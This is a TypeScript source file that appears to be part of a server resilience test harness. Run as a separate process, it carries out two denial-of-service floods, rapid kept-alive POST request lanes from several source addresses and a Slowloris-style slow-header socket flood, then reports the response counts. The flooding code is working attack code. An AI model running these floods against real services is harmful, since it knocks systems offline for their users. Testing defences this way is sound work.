/**
 * An attacker in a process of its own, so that its work does not share the event loop of the
 * server or of the member whose answers are timed. It floods until its standard input closes,
 * then prints what it was answered (status → count) as one JSON line and exits.
 *
 * Started with one argument, the flood as JSON:
 * - { kind: "requests", url, path, body, headers, lanes, addresses }: each lane sends the request
 *   again as soon as it is answered, over one kept-alive connection from its address;
 * - { kind: "slow", url, sockets, addresses }: sockets that send a request's headers a byte a
 *   second, opened again when the server closes one, as slow-header tools do: at most
 *   `REOPENED_PER_SECOND` a second.
 */
import http from 'node:http';
import net from 'node:net';

interface RequestFlood {
  kind: 'requests';
  url: string;
  path: string;
  body: string;
  headers: Record<string, string>;
  lanes: number;
  addresses: string[];
}

interface SlowFlood {
  kind: 'slow';
  url: string;
  sockets: number;
  addresses: string[];
}

type Flood = RequestFlood | SlowFlood;

const flood = JSON.parse(process.argv[2] ?? '{}') as Flood;
const answered: Record<string, number> = {};
let stopping = false;
const count = (what: string) => (answered[what] = (answered[what] ?? 0) + 1);

function requestLane(spec: RequestFlood, address: string): void {
  const agent = new http.Agent({ keepAlive: true, maxSockets: 1, localAddress: address });
  const target = new URL(spec.path, spec.url);
  const send = () => {
    if (stopping) return;
    const request = http.request(
      target,
      {
        method: 'POST',
        agent,
        headers: {
          'content-type': 'application/json',
          'content-length': Buffer.byteLength(spec.body),
          ...spec.headers,
        },
      },
      (response) => {
        response.resume();
        response.on('end', () => {
          count(String(response.statusCode));
          setImmediate(send);
        });
      },
    );
    request.on('error', () => {
      count('error');
      setTimeout(send, 10);
    });
    request.end(spec.body);
  };
  send();
}

/** How fast closed slow sockets are opened again, from the whole flood of one process. */
const REOPENED_PER_SECOND = 1000;
const reopening: Array<() => void> = [];
setInterval(() => {
  for (const reopen of reopening.splice(0, REOPENED_PER_SECOND / 10)) reopen();
}, 100).unref();

function slowSocket(spec: SlowFlood, address: string): void {
  const { hostname, port } = new URL(spec.url);
  const headers = `GET /graphql HTTP/1.1\r\nHost: ${hostname}\r\nX-Slow: ${'a'.repeat(4000)}`;
  let sent = 0;
  const socket = net.connect({ host: hostname, port: Number(port), localAddress: address });
  const timer = setInterval(() => {
    if (socket.writable) socket.write(headers[sent++ % headers.length]);
  }, 1000);
  socket.on('connect', () => count('opened'));
  socket.on('error', () => undefined);
  socket.on('close', () => {
    clearInterval(timer);
    count('closed');
    if (!stopping) reopening.push(() => slowSocket(spec, address));
  });
}

if (flood.kind === 'requests') {
  for (let lane = 0; lane < flood.lanes; lane += 1) {
    requestLane(flood, flood.addresses[lane % flood.addresses.length]);
  }
} else {
  // Opened in small steps, as a real attacker's tool ramps up, so none is refused by the backlog.
  let opened = 0;
  const step = () => {
    for (let n = 0; n < 500 && opened < flood.sockets; n += 1, opened += 1) {
      slowSocket(flood, flood.addresses[opened % flood.addresses.length]);
    }
    // Flooding in earnest once every socket has had time to connect.
    if (opened < flood.sockets) setTimeout(step, 20);
    else setTimeout(() => process.stdout.write('flooding\n'), 1000);
  };
  step();
}

if (flood.kind === 'requests') process.stdout.write('flooding\n');
process.stdin.resume();
process.stdin.on('end', () => {
  stopping = true;
  process.stdout.write(`${JSON.stringify(answered)}\n`);
  process.exit(0);
});
